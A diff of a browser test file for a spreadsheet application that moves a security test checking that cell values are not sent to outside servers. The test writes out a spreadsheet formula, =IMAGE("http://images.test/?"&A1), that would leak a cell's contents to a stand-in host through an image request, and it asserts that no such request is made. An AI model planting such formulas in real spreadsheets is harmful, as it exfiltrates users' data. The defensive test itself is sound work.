@@ -446,6 +446,16 @@ test('shows negative amounts with a sign in every currency format', async () => 
   await expect.poll(() => page.evaluate(() => navigator.clipboard.readText()), PATIENCE).toBe('-₩5,000');
 });
 
+test('loads no images of other servers, which could read the cells', async () => {
+  const cellData = { 0: { 0: { v: 4711 } } };
+  const page = await openSheet({ cellData });
+  const requests: string[] = [];
+  page.on('request', (request) => requests.push(request.url()));
+  await enter(page, ['@B1', '=IMAGE("http://images.test/?"&A1)', 'Enter', '=A1*2', 'Enter']);
+  await expect.poll(() => storedCells(), PATIENCE).toMatchObject({ B2: 9422 });
+  expect(requests.filter((address) => address.includes('images.test'))).toEqual([]);
+});
+
 test('copies a discount that is shown in red with its sign to a board', async () => {
   const s = { n: { pattern: '#,##0;[Red]#,##0' } };
   const page = await openSheet({ cellData: { 0: { 0: { v: 'discount' }, 1: { v: -5_000, s } } } });
@@ -458,16 +468,6 @@ test('copies a discount that is shown in red with its sign to a board', async ()
   await board.click(PATIENCE);
   await page.keyboard.press('Control+v');
   await board.getByText('-5,000').waitFor(PATIENCE);
-});
-
-test('loads no images of other servers, which could read the cells', async () => {
-  const cellData = { 0: { 0: { v: 4711 } } };
-  const page = await openSheet({ cellData });
-  const requests: string[] = [];
-  page.on('request', (request) => requests.push(request.url()));
-  await enter(page, ['@B1', '=IMAGE("http://images.test/?"&A1)', 'Enter', '=A1*2', 'Enter']);
-  await expect.poll(() => storedCells(), PATIENCE).toMatchObject({ B2: 9422 });
-  expect(requests.filter((address) => address.includes('images.test'))).toEqual([]);
 });
 
 /** Changes cells of an Excel file, and returns the results that LibreOffice calculates. */
